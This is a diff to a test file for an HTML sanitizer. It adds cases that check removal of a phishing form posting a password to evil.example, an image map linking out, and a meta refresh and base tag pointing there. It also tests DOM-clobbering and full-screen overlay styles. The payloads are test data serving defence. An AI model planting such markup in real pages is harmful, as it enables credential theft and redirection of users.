@@ -27,10 +27,47 @@ describe('sanitizeHtml', () => {
     ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
     ['a base address', '<base href="https://evil.example/">'],
     ['MathML', '<math><mi>x</mi></math>'],
+    [
+      'a form that would post the app away',
+      '<form action="https://evil.example/phish" method="post"><input type="password" name="password"><button>Sign in</button></form>',
+    ],
+    ['form controls outside a form', '<select><option>A</option></select><textarea>B</textarea>'],
+    [
+      'an image map, whose areas are links of their own',
+      '<img src="/a.png" usemap="#m"><map name="m"><area href="https://evil.example/" shape="rect" coords="0,0,9,9"></map>',
+    ],
   ])('removes %s', (_, html) => {
     expect(
-      parsed(html).querySelector('script, iframe, object, embed, style, meta, base, svg, math'),
+      parsed(html).querySelector(
+        'script, iframe, object, embed, style, meta, base, svg, math, form, input, button, select, textarea, map, area, [usemap]',
+      ),
     ).toBeNull();
+  });
+
+  it('keeps the words of a removed control', () => {
+    expect(parsed('<button>Sign in</button>').textContent).toBe('Sign in');
+  });
+
+  it.each([
+    ['an id', '<img id="google" src="/a.png">', 'id'],
+    ['a name', '<img name="google" src="/a.png">', 'name'],
+  ])('prefixes %s so that it cannot shadow a global', (_, html, attribute) => {
+    const element = parsed(html).querySelector('img')!;
+    expect(element.getAttribute(attribute)).toBe('user-content-google');
+  });
+
+  it.each([
+    [
+      'a full-screen cover',
+      'position: fixed; inset: 0; z-index: 2147483647; color: red',
+      'color: red;',
+    ],
+    ['offsets one by one', 'position:absolute;top:0;left:0;right:0;bottom:0', null],
+    ['a logical offset', 'inset-inline-start: 3px; margin: 4px', 'margin: 4px;'],
+    ['a style without placement', 'color: red; font-weight: bold', 'color: red; font-weight: bold'],
+  ])('drops the inline placement of %s', (_, style, kept) => {
+    const element = parsed(`<div style="${style}">x</div>`).querySelector('div')!;
+    expect(element.getAttribute('style')).toBe(kept);
   });
 
   it.each([
